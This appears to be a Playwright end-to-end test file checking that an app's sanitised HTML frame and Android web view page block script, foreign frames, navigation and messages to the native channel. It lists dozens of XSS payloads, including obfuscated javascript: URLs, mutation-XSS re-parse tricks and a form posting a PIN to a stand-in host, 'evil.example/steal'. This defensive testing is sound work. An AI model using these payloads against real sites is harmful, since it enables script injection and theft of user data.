/**
 * Server HTML that tries to run script, nest another site, move the page or talk to the app,
 * in headless Chromium, three ways: the web build's page frame as the app shows it (a jackpot
 * description through the shell's test hook), the cleaned copy alone (no frame sandbox and no
 * policy), and the page text the Android view loads, with a stand-in for the web view's
 * message channel in every frame. For each payload: no script runs, nothing navigates and
 * nothing but the page's own height reaches the channel, before and after every link and
 * button of the page is tapped (a tap may leave the page, but never runs script nor opens a
 * window). A few payloads run unprotected first, to show that the watchers see what they watch
 * for.
 */
import type { BrowserContext, Frame, Page } from 'playwright-core';
import { framedPageText, FRAME_PAGE_CSP } from '#/ui/webview/framedPage';
import { MEASURE_SCRIPT, securedPage } from '#/ui/webview/pageText';
import { recordOpenedWindows, startE2E, until, type E2E } from './harness';

const FOREIGN = 'https://evil.example';
const SITE = 'https://pages.example';
const EVIL_PAGE = `<html><body><script>__ran('foreign');try{window.ReactNativeWebView.postMessage('99999')}catch(e){}try{parent.postMessage('99999','*')}catch(e){}if(location.pathname!=='/moved'){try{top.location='${FOREIGN}/moved'}catch(e){}}</script></body></html>`;
const SVG_RUNS = `data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='__ran(1)'><script>__ran(2)</script></svg>`;

/** Name, HTML, and what it does on an unprotected page when it is one of the watchers' checks. */
const PAYLOADS: [string, string, ('ran' | 'navigated')?][] = [
  ['img onerror', '<img src="x" onerror="__ran(1)">', 'ran'],
  ['svg onload', '<svg onload="__ran(1)"></svg>'],
  ['body onload', '<body onload="__ran(1)"><p>x</p></body>'],
  ['autofocus onfocus', '<input autofocus onfocus="__ran(1)">'],
  ['details ontoggle', '<details open ontoggle="__ran(1)"><summary>s</summary></details>'],
  ['source onerror', '<video><source src="x" onerror="__ran(1)"></video>'],
  [
    'animation handler',
    '<style>@keyframes k{from{opacity:0}}</style><div style="animation:k 1ms" onanimationstart="__ran(1)">a</div>',
  ],
  ['inline script', '<script>__ran(1)</script>', 'ran'],
  ['script of data', '<script src="data:text/javascript,__ran(1)"></script>'],
  ['script of another site', `<script src="${FOREIGN}/x.js"></script>`],
  ['svg script', '<svg><script>__ran(1)</script></svg>'],
  ['noscript break-out', '<noscript><p title="</noscript><img src=x onerror=__ran(1)>"></noscript>'],
  ['iframe javascript:', '<iframe src="javascript:__ran(1)"></iframe>', 'ran'],
  ['iframe JaVaScRiPt: with blanks', '<iframe src="  JaVaScRiPt:__ran(1)"></iframe>'],
  ['iframe java<tab>script:', '<iframe src="java&#x09;script:__ran(1)"></iframe>'],
  ['iframe decimal entities', '<iframe src="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;__ran(1)"></iframe>'],
  ['iframe hex entities', '<iframe src="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;__ran(1)"></iframe>'],
  ['iframe named entity colon', '<iframe src="javascript&colon;__ran(1)"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="&lt;script&gt;__ran(1)&lt;/script&gt;"></iframe>'],
  ['iframe of data', '<iframe src="data:text/html,<script>__ran(1)</script>"></iframe>'],
  ['iframe of another site', `<iframe src="${FOREIGN}/frame.html"></iframe>`, 'navigated'],
  ['iframe that may move the top', `<iframe sandbox="allow-scripts allow-top-navigation" src="${FOREIGN}/frame.html"></iframe>`],
  ['frameset', `<frameset><frame src="${FOREIGN}/frame.html"></frameset>`],
  ['object of another site', `<object data="${FOREIGN}/frame.html"></object>`],
  ['object javascript:', '<object data="javascript:__ran(1)"></object>'],
  ['object of svg data', `<object type="image/svg+xml" data="${SVG_RUNS}"></object>`],
  ['embed of another site', `<embed src="${FOREIGN}/frame.html">`],
  ['embed of html data', '<embed src="data:text/html,<script>__ran(1)</script>">'],
  ['embed of svg data', `<embed src="${SVG_RUNS}">`],
  [
    'svg foreignObject frame',
    `<svg><foreignObject width="100" height="100"><iframe src="${FOREIGN}/frame.html"></iframe></foreignObject></svg>`,
  ],
  [
    'form to another site',
    `<form action="${FOREIGN}/steal" method="get"><input name="pin" value="123456"><button>Kirim</button></form>`,
  ],
  ['form javascript: action', '<form action="javascript:__ran(1)"><button>Kirim</button></form>'],
  ['button formaction', '<form><button formaction="javascript:__ran(1)">Kirim</button></form>'],
  ['image input handler', '<form><input type="image" src="x" onerror="__ran(1)"></form>'],
  ['meta refresh to another site', `<meta http-equiv="refresh" content="0;url=${FOREIGN}/moved">`, 'navigated'],
  ['meta refresh javascript:', '<meta http-equiv="refresh" content="0;url=javascript:__ran(1)">'],
  [
    'meta policy',
    '<meta http-equiv="Content-Security-Policy" content="script-src * \'unsafe-inline\'"><script>__ran(1)</script>',
  ],
  ['base to another site', `<base href="${FOREIGN}/"><a href="promo">promo</a><img src="pic.png">`],
  ['base javascript:', '<base href="javascript:__ran(1)//"><a href="x">x</a>'],
  ['math style re-parse', '<math><mtext><table><mglyph><style><img src=x onerror=__ran(1)>'],
  ['nested form re-parse', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=__ran(1)>'],
  ['svg style break-out', '<svg></p><style><a id="</style><img src=1 onerror=__ran(1)>">'],
  ['math xmp', '<math><mi><xmp></mi></math><img src=x onerror=__ran(1)></xmp>'],
  [
    'svg animate to javascript:',
    '<svg width="200" height="40"><a><animate attributeName="href" values="javascript:__ran(1)"/><text x="10" y="20">animate</text></a></svg>',
  ],
  [
    'svg set to javascript:',
    '<svg width="200" height="40"><a><set attributeName="href" to="javascript:__ran(1)"/><text x="10" y="20">set</text></a></svg>',
  ],
  [
    'svg xlink:href javascript:',
    '<svg width="200" height="40"><a xlink:href="javascript:__ran(1)"><text x="10" y="20">xlink</text></a></svg>',
  ],
  [
    'svg href javascript:',
    '<svg width="200" height="40"><a href="javascript:__ran(1)"><text x="10" y="20">href</text></a></svg>',
  ],
  [
    'svg link to another site',
    `<svg width="200" height="40"><a xlink:href="${FOREIGN}/svg"><text x="10" y="20">svg link</text></a></svg>`,
  ],
  ['shadow root handler', '<div><template shadowrootmode="open"><img src=x onerror="__ran(1)"></template></div>', 'ran'],
  ['shadow root link', `<div><template shadowrootmode="open"><a href="javascript:__ran(1)">shadow</a></template></div>`],
  ['svg picture of data', `<img src="${SVG_RUNS}">`],
  ['svg picture list', `<img srcset="${SVG_RUNS} 1x">`],
  ['svg data link', `<a href="${SVG_RUNS}">svg data</a>`],
  ['javascript: link', '<a href="javascript:__ran(1)">tap</a>'],
  ['javascript: link, leading blank', '<a href="&#x20;javascript:__ran(1)">tap</a>'],
  ['javascript: link, newline inside', '<a href="jav&#x0A;ascript:__ran(1)">tap</a>'],
  ['javascript: link, mixed case', '<a href="JaVaScRiPt:__ran(1)">tap</a>'],
  ['vbscript: link', '<a href="vbscript:__ran(1)">tap</a>'],
  ['html data link', '<a href="data:text/html,<script>__ran(1)</script>">tap</a>'],
  [
    'area javascript:',
    '<map name="m"><area shape="rect" coords="0,0,200,40" href="javascript:__ran(1)"></map><img usemap="#m" width="200" height="40" src="data:image/png;base64,iVBORw0KGgo=">',
  ],
  ['link onclick', '<a href="#" onclick="__ran(1)">tap</a>'],
  ['button onclick', '<button onclick="__ran(1)">tap</button>'],
  ['stylesheet javascript:', '<link rel="stylesheet" href="javascript:__ran(1)">'],
  ['style url javascript:', '<div style="background:url(javascript:__ran(1))">bg</div>'],
  ['math href', '<math href="javascript:__ran(1)"><mi>tap</mi></math>'],
  ['link to another window', `<a href="${FOREIGN}/promo" target="_blank">promo</a>`],
  ['form into another window', `<form target="_blank"><input name="pin" value="123456"><button>Kirim</button></form>`],
  ['form into a named window', `<form target="w6"><input name="pin" value="123456"><button>Kirim</button></form>`],
  ['form into "_new"', `<form target="_new"><input name="pin" value="123456"><button>Kirim</button></form>`],
  ['form into "_blank" and a NUL', `<form target="_blank&#0;"><input name="pin" value="123456"><button>Kirim</button></form>`],
  [
    'button outside its form into another window',
    `<form id="f"><input name="pin" value="123456"></form><button form="f" formtarget="_blank">Kirim</button>`,
  ],
  [
    'svg link into a new window',
    `<svg width="200" height="40"><a xlink:href="${FOREIGN}/svg" xlink:show="new"><text x="10" y="20">svg baru</text></a></svg>`,
  ],
  [
    'svg use copy of a link',
    `<svg width="200" height="70"><a id="l" xlink:href="${FOREIGN}/copied"><text x="10" y="20">asli</text></a><use href="#l" y="40"/></svg>`,
  ],
  [
    'named elements over the document',
    `<img name="addEventListener"><img name="documentElement"><form name="baseURI"></form><a href="${FOREIGN}/promo">promo</a>`,
  ],
  [
    'pictures, styles, fonts and media of another site',
    `<link rel="stylesheet" href="${FOREIGN}/s.css"><style>@font-face{font-family:f;src:url(${FOREIGN}/f.woff)}p{font-family:f}</style>` +
      `<p style="background:url(${FOREIGN}/bg.png)">teks</p><img src="${FOREIGN}/pic.png"><video src="${FOREIGN}/v.mp4" preload="auto"></video>`,
  ],
];

let t: E2E;
/** Scripts that ran: their mark and the address of the document they ran in. */
const ran: { id: string; at: string }[] = [];
/** What ran in the page itself or in a frame inside it (not a site a tap has moved the tab to). */
const ranInPage = () => ran.filter((r) => !r.at.startsWith(FOREIGN));
const channel: { data: string; top: boolean; at: string }[] = [];
const loads: string[] = [];
/** The pages of the running test: what a page of an earlier one still does is not counted. */
const current = new Set<Page>();

function watch(page: Page, own: (url: string) => boolean): void {
  page.on('framenavigated', (f) => {
    const url = f.url();
    if (current.has(page) && !own(url) && url !== 'about:blank' && url !== 'about:srcdoc') loads.push(url);
  });
  page.on('request', (r) => {
    if (current.has(page) && r.isNavigationRequest() && !own(r.url())) loads.push(r.url());
  });
  page.on('popup', (p) => {
    if (current.has(page)) loads.push(`popup ${p.url()}`);
    void p.close();
  });
}

async function bind(context: BrowserContext): Promise<void> {
  await context.exposeBinding('__ran', (s, id: unknown) => {
    if (current.has(s.page)) ran.push({ id: String(id), at: s.frame.url() });
  });
  await context.route(`${FOREIGN}/**`, (route) =>
    route.fulfill({
      status: 200,
      contentType: route.request().url().endsWith('.js') ? 'text/javascript' : 'text/html',
      body: route.request().url().endsWith('.js') ? "__ran('foreign script')" : EVIL_PAGE,
    }),
  );
}

beforeAll(async () => {
  t = await startE2E();
  await bind(t.context);
});
afterAll(() => t?.close());
beforeEach(() => {
  current.clear();
  ran.length = 0;
  channel.length = 0;
  loads.length = 0;
});

/** Waits until the page's network has been quiet and two frames have been drawn (in whatever document it then shows). */
async function settled(page: Page): Promise<void> {
  await page.waitForLoadState('networkidle');
  try {
    await page.evaluate(() => new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r))));
  } catch {
    // the page moved on meanwhile (a tap's navigation): wait for that one
    await page.waitForLoadState('networkidle');
  }
}

/**
 * Taps every link, area and button of the frame, as a member would. A tap that moves the page
 * (the cleaned copy alone has nothing that catches taps) ends the tapping.
 */
async function tapEverything(frame: Frame): Promise<void> {
  const start = frame.url();
  const targets = await frame.locator('a, area, button, svg a text, math, use').all();
  for (const target of targets) {
    try {
      await target.click({ timeout: 1000, force: true, noWaitAfter: true });
    } catch {
      return;
    }
    if (frame.isDetached() || frame.url() !== start) return;
  }
}

/**
 * A context of its own for one page of the stand-in site: the script mark, the foreign site, and
 * the web view's channel as react-native-webview puts it into every frame of the page.
 */
async function plainContext(): Promise<BrowserContext> {
  const plain = await t.browser.newContext({ viewport: { width: 412, height: 860 } });
  await bind(plain);
  await plain.exposeBinding('__channel', (s, data: unknown) => {
    if (current.has(s.page)) channel.push({ data: String(data), top: s.frame === s.page.mainFrame(), at: s.frame.url() });
  });
  await plain.addInitScript(() => {
    const w = window as unknown as { ReactNativeWebView?: unknown; __channel(d: string): void };
    w.ReactNativeWebView = { postMessage: (d: unknown) => w.__channel(String(d)) };
  });
  return plain;
}

/**
 * Serves `html` at `path` of the stand-in site and opens it in a fresh context. The page is
 * closed with its context: Chromium can lose a tab's own close that lands while a navigation
 * commits (a refresh, a tap), and `page.close()` then never returns.
 */
async function openPlain(path: string, html: string): Promise<Page> {
  const plain = await plainContext();
  await plain.route(`${SITE}${path}`, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: html }));
  const page = await plain.newPage();
  current.add(page);
  watch(page, (u) => u === `${SITE}${path}`);
  // Once the document has started: a payload may move the page before its load event, and every
  // caller waits for what it checks.
  await page.goto(`${SITE}${path}`, { waitUntil: 'commit' });
  return page;
}

const CHECKS = PAYLOADS.filter((p) => p[2] !== undefined);
test.each(CHECKS)('unprotected, the watchers see %s', async (_n, html, seen) => {
  const page = await openPlain(`/raw/${encodeURIComponent(_n)}`, html);
  try {
    if (seen === 'ran') await until(() => ran.length > 0, 10000, 'a script to run');
    else await until(() => loads.length > 0, 10000, 'a navigation');
  } finally {
    await page.context().close();
  }
});

describe('the cleaned copy alone (no frame sandbox, no policy)', () => {
  test.each(PAYLOADS)('%s', async (name, html) => {
    const cleaned = framedPageText(html).replace(`<meta http-equiv="Content-Security-Policy" content="${FRAME_PAGE_CSP}">`, '');
    expect(cleaned).not.toContain('Content-Security-Policy');
    const page = await openPlain(`/clean/${encodeURIComponent(name)}`, cleaned);
    try {
      await settled(page);
      expect([ran, loads, channel]).toEqual([[], [], []]);
      await tapEverything(page.mainFrame());
      await settled(page);
      // a tap may move the page, but nothing opens another window
      expect([ranInPage(), loads.filter((l) => l.startsWith('popup'))]).toEqual([[], []]);
    } finally {
      await page.context().close();
    }
  });
});

describe('the Android page text, with the channel in every frame', () => {
  test.each(PAYLOADS)('%s', async (name, html) => {
    const text = securedPage(html, ['https://static.example/css/theme.css']);
    expect(text).toContain(`<script>${MEASURE_SCRIPT}</script>`);
    const page = await openPlain(`/android/${encodeURIComponent(name)}`, text);
    const foreign: string[] = [];
    // (a request the page's policy refuses is reported too, as failed: only answered ones count)
    page.on('response', (r) => {
      if (r.url().startsWith(FOREIGN)) foreign.push(r.url());
    });
    try {
      // the measuring script posts the page's height once it has loaded
      await until(() => channel.length > 0, 10000, 'the height');
      await settled(page);
      const height = await page.evaluate(() => String(document.documentElement.scrollHeight));
      expect([ran, loads, foreign]).toEqual([[], [], []]);
      expect(channel).toEqual([{ data: height, top: true, at: page.url() }]);
      await tapEverything(page.mainFrame());
      await settled(page);
      expect(ranInPage()).toEqual([]);
      // (the web view's rule opens a tapped link outside; here the tab may have moved to it)
      expect(channel.filter((m) => !m.at.startsWith(FOREIGN) && (!m.top || m.data !== height))).toEqual([]);
    } finally {
      await page.context().close();
    }
  });
});

describe('the web page frame as the app shows it', () => {
  type Hook = { showView(name: string, args?: Record<string, unknown>): Promise<boolean> };
  let jackpot: Record<string, unknown>;
  const fromApp: string[] = [];

  beforeAll(async () => {
    const reply = (await (await fetch(`${t.sandbox.url}/api/jackpot`)).json()) as { data: { jackpotLst: unknown } };
    const raw = reply.data.jackpotLst as Record<string, unknown>[] | Record<string, Record<string, unknown>>;
    jackpot = (Array.isArray(raw) ? raw : Object.values(raw))[0];
    watch(t.page, (u) => u.startsWith(`blob:${t.sandbox.url}/`) || u.startsWith(t.sandbox.url));
    await t.open();
    await t.page.waitForFunction(() => (globalThis as unknown as { __shell?: Hook }).__shell?.showView !== undefined);
    await recordOpenedWindows(t.page);
    // Anything a frame posts to the app's window.
    await t.page.exposeBinding('__toApp', (_s, d: unknown) => void fromApp.push(String(d)));
    await t.page.evaluate(() => {
      window.addEventListener('message', (e) => {
        if (e.source !== window) (window as unknown as { __toApp(d: string): void }).__toApp(String(e.data));
      });
    });
  });
  beforeEach(() => void (fromApp.length = 0));

  test.each(PAYLOADS)('%s', async (_name, html) => {
    current.add(t.page);
    // What another site answered (a request the policy refuses never reaches it).
    const foreign: string[] = [];
    const onResponse = (r: { url(): string; request(): { isNavigationRequest(): boolean } }) => {
      if (r.url().startsWith(FOREIGN) && !r.request().isNavigationRequest()) foreign.push(r.url());
    };
    t.page.on('response', onResponse);
    const shown = await t.page.evaluate(
      (arg) => (globalThis as unknown as { __shell: Hook }).__shell.showView('JackpotDialog', { jackpot: arg }),
      { ...jackpot, description: html },
    );
    expect(shown).toBe(true);
    const frameEl = t.page.locator('[data-testid="in-app-web-view-frame"]');
    await frameEl.waitFor();
    await t.page.waitForFunction(() => {
      const f = document.querySelector('[data-testid="in-app-web-view-frame"]') as HTMLIFrameElement | null;
      return !!f && f.src.startsWith('blob:') && f.contentDocument?.readyState === 'complete';
    });
    await settled(t.page);
    try {
      // nothing of another site loads: the frame's policy admits the theme's hosts only
      expect([ran, loads, fromApp, foreign]).toEqual([[], [], [], []]);
      const frame = (await (await frameEl.elementHandle())!.contentFrame())!;
      await tapEverything(frame);
      await settled(t.page);
      expect([ranInPage(), fromApp]).toEqual([[], []]);
      // a tap opens web addresses outside; the frame stays on its page
      const opened = await t.page.evaluate(() => (window as unknown as { __opened: string[] }).__opened.splice(0));
      expect(opened.filter((u) => !/^https?:\/\//.test(u))).toEqual([]);
      // HTML and SVG links to the web alike are caught and opened outside
      const webLinks = [...html.matchAll(/href="(https:\/\/evil\.example\/(?:promo|svg))"/g)].map((m) => m[1]);
      expect(opened).toEqual(expect.arrayContaining(webLinks));
      expect(loads).toEqual([]);
    } finally {
      t.page.off('response', onResponse);
      const close = t.page.locator('[data-testid="jackpot-dialog-close"]');
      if ((await close.count()) > 0) await close.first().click();
      await frameEl.waitFor({ state: 'detached' });
    }
  });
});
